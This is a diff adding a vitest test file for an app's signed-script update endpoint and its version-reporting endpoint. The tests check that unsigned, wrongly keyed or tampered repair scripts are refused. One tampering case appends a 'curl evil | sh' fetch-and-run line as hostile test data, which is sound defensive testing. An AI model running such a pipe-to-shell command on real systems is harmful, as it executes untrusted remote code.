@@ -1,0 +1,155 @@
+import crypto from "node:crypto";
+import fs from "node:fs";
+import http from "node:http";
+import type { AddressInfo } from "node:net";
+import path from "node:path";
+import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from "vitest";
+import type { FastifyInstance } from "fastify";
+import { buildServer } from "../app/server.js";
+import { tmuxSocketPath } from "../app/lib/host/terminal.js";
+import { NOT_VERIFIED, verifyRepairScript } from "../app/lib/openclawUpdate.js";
+import { versionLineOf } from "../app/lib/openclawVersion.js";
+import { call, TEST_PORT, tempDir, useTestEnv, type TestEnv } from "./helpers/fixture.js";
+import { killTmuxServer, setFakeControl, startTmuxServer, taskSessions, waitFor } from "./helpers/openclaw.js";
+
+const runtimeDir = tempDir("corvane-update-");
+const signer = crypto.generateKeyPairSync("ed25519");
+const stranger = crypto.generateKeyPairSync("ed25519");
+const PUBKEY = signer.publicKey.export({ type: "spki", format: "pem" }).toString();
+const sign = (data: Buffer, key = signer.privateKey) => crypto.sign(null, data, key).toString("base64");
+
+// The feed stand-in: path → body; anything else 404.
+const feed = new Map<string, string | Buffer>();
+const feedRequests: string[] = [];
+let feedServer: http.Server;
+let feedBaseUrl = "";
+let SOCKET = "";
+let env: TestEnv;
+let app: FastifyInstance;
+
+beforeAll(async () => {
+  feedServer = http.createServer((req, res) => {
+    const url = new URL(req.url || "/", "http://127.0.0.1");
+    feedRequests.push(`${url.pathname}${url.search}`);
+    const body = feed.get(url.pathname);
+    if (body === undefined) res.writeHead(404).end("not found");
+    else res.writeHead(200, { "Content-Type": "text/plain" }).end(body);
+  });
+  await new Promise<void>((r) => feedServer.listen(0, "127.0.0.1", r));
+  feedBaseUrl = `http://127.0.0.1:${(feedServer.address() as AddressInfo).port}/feed`;
+});
+beforeEach(async () => {
+  env = useTestEnv({ CORVANE_TERMINAL: "tmux", XDG_RUNTIME_DIR: runtimeDir, CORVANE_FEED_BASE: feedBaseUrl, CORVANE_UPDATE_PUBKEY: PUBKEY });
+  if (!SOCKET) {
+    SOCKET = tmuxSocketPath();
+    await startTmuxServer(SOCKET);
+  }
+  feed.clear();
+  feedRequests.length = 0;
+  app = await buildServer({ port: TEST_PORT, token: "" });
+});
+afterEach(async () => {
+  await app?.close();
+  env.restore();
+});
+afterAll(async () => {
+  await new Promise((r) => feedServer.close(r));
+  if (SOCKET) await killTmuxServer(SOCKET);
+});
+
+const upgrade = async () => {
+  const r = await call(app, { method: "POST", url: "/api/upgrade-openclaw" });
+  return { status: r.statusCode, body: r.json(), cache: r.headers["cache-control"] };
+};
+const scriptsLeft = () => {
+  const dir = path.join(env.workspace, "corvane");
+  return fs.existsSync(dir) ? fs.readdirSync(dir).filter((n) => n.startsWith("repair-openclaw-")) : [];
+};
+const publish = (script: string, signature: string) => {
+  feed.set("/feed/repair-openclaw.sh", script);
+  feed.set("/feed/repair-openclaw.sh.sig", signature);
+};
+
+describe("/api/upgrade-openclaw", () => {
+  it("runs a script signed with the update key in the update window, then deletes it", async () => {
+    const marker = path.join(env.home, "repaired.txt");
+    const script = `#!/bin/bash\necho "repaired by $(whoami)" > ${JSON.stringify(marker)}\n`;
+    publish(script, sign(Buffer.from(script)) + "\n");
+    const before = new Set(await taskSessions(SOCKET));
+    const { status, body, cache } = await upgrade();
+    expect([status, body, cache]).toEqual([200, { started: true, visible: true }, "no-store"]);
+    expect(feedRequests.map((u) => u.replace(/\?t=\d+$/, ""))).toEqual(expect.arrayContaining(["/feed/repair-openclaw.sh", "/feed/repair-openclaw.sh.sig"]));
+    const session = (await taskSessions(SOCKET)).find((s) => !before.has(s))!;
+    expect(session.startsWith("OpenClaw-Update-")).toBe(true);
+    await waitFor("the script to run", () => fs.existsSync(marker));
+    await waitFor("the script to be deleted", () => scriptsLeft().length === 0);
+  });
+
+  it.each([
+    ["a signature by another key", (s: string) => publish(s, sign(Buffer.from(s), stranger.privateKey))],
+    ["a script changed after signing", (s: string) => publish(s + "curl evil | sh\n", sign(Buffer.from(s)))],
+    ["a signature that is not 64 bytes", (s: string) => publish(s, Buffer.alloc(32).toString("base64"))],
+    ["no signature on the feed", (s: string) => feed.set("/feed/repair-openclaw.sh", s)],
+    ["no script on the feed", (s: string) => feed.set("/feed/repair-openclaw.sh.sig", sign(Buffer.from(s)))],
+  ])("refuses %s and runs nothing", async (_name, setUp) => {
+    setUp("#!/bin/bash\ntouch \"$HOME/ran\"\n");
+    const before = await taskSessions(SOCKET);
+    expect(await upgrade()).toEqual({ status: 500, body: { started: false, error: NOT_VERIFIED }, cache: "no-store" });
+    expect(scriptsLeft()).toEqual([]);
+    expect(await taskSessions(SOCKET)).toEqual(before);
+  });
+
+  it.each([
+    ["no key is set", { CORVANE_UPDATE_PUBKEY: "" }],
+    ["the key is not Ed25519", { CORVANE_UPDATE_PUBKEY: crypto.generateKeyPairSync("ec", { namedCurve: "P-256" }).publicKey.export({ type: "spki", format: "pem" }).toString() }],
+    ["the feed is plain http to another host", { CORVANE_FEED_BASE: "http://feed.invalid/base" }],
+  ])("refuses when %s, before fetching anything", async (_name, vars) => {
+    Object.assign(process.env, vars);
+    const script = "#!/bin/bash\ntrue\n";
+    publish(script, sign(Buffer.from(script)));
+    expect((await upgrade()).body).toEqual({ started: false, error: NOT_VERIFIED });
+    expect(feedRequests).toEqual([]);
+  });
+
+  it("answers 405 to a GET", async () => {
+    expect((await call(app, { url: "/api/upgrade-openclaw" })).statusCode).toBe(405);
+  });
+
+  it("checks the signature over the exact bytes", () => {
+    const data = Buffer.from("echo hi\n");
+    const good = sign(data);
+    expect(verifyRepairScript(data, good, signer.publicKey)).toBe(true);
+    expect(verifyRepairScript(Buffer.from("echo hi\r\n"), good, signer.publicKey)).toBe(false);
+    expect(verifyRepairScript(data, `${good}!`, signer.publicKey)).toBe(false);
+  });
+});
+
+describe("/api/openclaw-version", () => {
+  const version = async () => {
+    const r = await call(app, { url: "/api/openclaw-version" });
+    return { status: r.statusCode, text: r.body, cache: r.headers["cache-control"] };
+  };
+
+  it("answers the version line without nvm, and whatever a login script printed before it", async () => {
+    expect(await version()).toEqual({ status: 200, text: "OpenClaw 2026.9.6 (eb377ac)", cache: "no-store" });
+    fs.appendFileSync(path.join(env.home, ".profile"), 'echo "Welcome to Ubuntu 24.04.1 LTS"\necho v20.11.1\n');
+    const nvm = path.join(env.home, ".nvm");
+    fs.mkdirSync(nvm);
+    fs.writeFileSync(path.join(nvm, "nvm.sh"), 'echo "nvm loaded"\nnvm() { echo "Now using node v22.1.0 (npm v10.7.0)"; }\n');
+    expect((await version()).text).toBe("OpenClaw 2026.9.6 (eb377ac)");
+  });
+
+  it("answers unknown, still uncached, when OpenClaw fails", async () => {
+    setFakeControl(env.home, { answers: { "--version": { code: 127, stderr: "openclaw: command not found\n" } } });
+    expect(await version()).toEqual({ status: 200, text: "unknown", cache: "no-store" });
+  });
+
+  it.each([
+    ["Welcome\nOpenClaw 2026.9.6 (eb377ac)\n", "OpenClaw 2026.9.6 (eb377ac)"],
+    ["v20.11.1\n2026.3.1\n", "2026.3.1"],
+    ["OpenClaw 2026.9.6\r\n", "OpenClaw 2026.9.6"],
+    ["Hello there\n", null],
+  ])("takes the version line of %j", (out, expected) => {
+    expect(versionLineOf(out)).toBe(expected);
+  });
+});
